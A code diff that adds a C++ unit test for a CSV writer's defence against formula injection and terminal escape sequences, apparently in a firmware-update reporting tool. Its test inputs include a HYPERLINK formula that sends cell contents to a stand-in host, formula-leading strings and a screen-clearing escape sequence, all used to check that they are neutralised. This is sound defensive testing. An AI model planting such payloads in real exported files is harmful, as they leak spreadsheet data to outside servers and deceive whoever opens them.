@@ -25,6 +25,33 @@ TEST(Csv, FieldsAreQuotedOnlyWhenTheyMustBe) {
     for (const auto& [text, expected] : cases) EXPECT_EQ(csvField(text), expected) << text;
 }
 
+// Values that a unit or a package controls are text in a spreadsheet, never a formula, and no byte of
+// them steers a terminal; the CSV stays UTF-8.
+TEST(Csv, ACellThatAFormulaCouldStartWithIsLedByAnApostrophe) {
+    const std::pair<std::string, std::string> cases[] = {
+        {R"x(=HYPERLINK("http://x.test/?"&A1,"ok"))x", R"x("'=HYPERLINK(""http://x.test/?""&A1,""ok"")")x"},
+        {"@SUM(1)", "'@SUM(1)"},
+        {"-2+3", "'-2+3"},
+        {"=1+1", "'=1+1"},
+        {"+1", "'+1"},
+        {"\tx", "'\tx"},
+        {"\rx", "\"'\rx\""},
+        {"1-2", "1-2"},
+        {"a=b", "a=b"},
+        {"\x1b[2J\x07" "bell", " [2J bell"},
+        {"bad \xff utf-8", "bad \xef\xbf\xbd utf-8"},
+    };
+    for (const auto& [text, expected] : cases) EXPECT_EQ(csvField(text), expected) << text;
+    // Numbers stay numbers: a negative code is no formula.
+    UpdateRecord r;
+    r.statusCode = -11;
+    r.firmwareAfter = "=1+1";
+    std::string line;
+    appendCsvLine(line, r);
+    EXPECT_NE(line.find(",-11,"), std::string::npos) << line;
+    EXPECT_NE(line.find(",'=1+1,"), std::string::npos) << line;
+}
+
 TEST(Csv, HeaderThenOneCrlfLinePerRecordInFieldOrder) {
     UpdateRecord r;
     r.id = "id-1";
